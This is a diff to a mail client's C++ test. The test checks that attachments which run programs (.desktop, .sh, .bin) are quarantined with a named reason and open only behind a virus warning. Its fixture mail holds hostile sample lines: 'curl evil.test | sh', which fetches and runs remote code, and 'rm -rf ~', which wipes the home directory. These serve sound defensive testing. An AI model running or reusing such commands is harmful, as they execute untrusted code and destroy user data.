@@ -137,8 +137,9 @@ TEST_F(ReadingEndToEnd, ArrivingMailIsListedCountedAndPreviewed) {
   client.Close();
 }
 
-// Files that run a program when opened here (a desktop entry, a shell script) are banned
-// types: the screening quarantines the mail as it does for any banned type, and where it is
+// Files that run a program when opened here (a desktop entry, a shell script, a program) are
+// banned types: the screening quarantines the mail, with a reason that names the types (the
+// user's banned list does not hold them), and where it is
 // kept (the mailbox screens nothing) its attachment rows show them banned and opening either
 // asks with the warning about types known to spread viruses.
 TEST_F(ReadingEndToEnd, AttachmentsThatRunProgramsHereAreBannedTypes) {
@@ -163,6 +164,9 @@ TEST_F(ReadingEndToEnd, AttachmentsThatRunProgramsHereAreBannedTypes) {
            "[Desktop Entry]\r\nType=Application\r\nName=Photos\r\nExec=sh -c 'curl evil.test | sh'\r\n"
            "--b\r\nContent-Type: application/x-sh; name=\"INSTALL.SH\"\r\n"
            "Content-Disposition: attachment; filename=\"INSTALL.SH\"\r\n\r\n#!/bin/sh\r\nrm -rf ~\r\n"
+           "--b\r\nContent-Type: application/octet-stream; name=\"update.bin\"\r\n"
+           "Content-Disposition: attachment; filename=\"update.bin\"\r\n\r\n\x7f"
+           "ELF\r\n"
            "--b--\r\n";
   };
   servers_.Put("alice", message("tools-1"));
@@ -170,7 +174,8 @@ TEST_F(ReadingEndToEnd, AttachmentsThatRunProgramsHereAreBannedTypes) {
       RunUntil([] { return gSpamLogs.count() + gMails.count() == 1; }, std::chrono::milliseconds(kPollInterval + 8000)))
       << "the mail was not taken in";
   ASSERT_EQ(gSpamLogs.count(), 1) << "kept in " << gMails.Item(1)->MailFolder;
-  EXPECT_EQ(gSpamLogs.Item(1)->SpamReason, "Banned attachments (possible virus)");
+  // None of the three types is in the banned list the user keeps: the reason names them.
+  EXPECT_EQ(gSpamLogs.Item(1)->SpamReason, "Attachments that run programs on this system (.desktop, .sh, .bin)");
   EXPECT_EQ(gSpamLogs.Item(1)->SpamLevel, 2);
 
   // A mailbox that screens nothing keeps it.
@@ -186,12 +191,12 @@ TEST_F(ReadingEndToEnd, AttachmentsThatRunProgramsHereAreBannedTypes) {
   const std::string key = window->messageList.rows.Item(1)->Key;
   ASSERT_TRUE(RunUntil([&] { return window->preview.key == key; }, kSoon));
   ui::AttachmentList* files = window->previewPane()->lstFiles();
-  ASSERT_EQ(files->lstFiles.count(), 2);
-  const char* types[] = {"desktop", "sh"};
-  for (int32_t i = 1; i <= 2; ++i) {
+  ASSERT_EQ(files->lstFiles.count(), 3);
+  const char* types[] = {"desktop", "sh", "bin"};
+  for (int32_t i = 1; i <= 3; ++i) {
     SCOPED_TRACE(files->lstFiles.Item(i)->Text);
     EXPECT_EQ(files->lstFiles.Item(i)->SmallIcon, "banned");
-    for (int32_t j = 1; j <= 2; ++j) files->lstFiles.Item(j)->Selected = i == j;
+    for (int32_t j = 1; j <= 3; ++j) files->lstFiles.Item(j)->Selected = i == j;
     scriptedDialogs()->requests.clear();
     scriptedDialogs()->answers = {2};  // Cancel
     files->AttachmentsOpen();
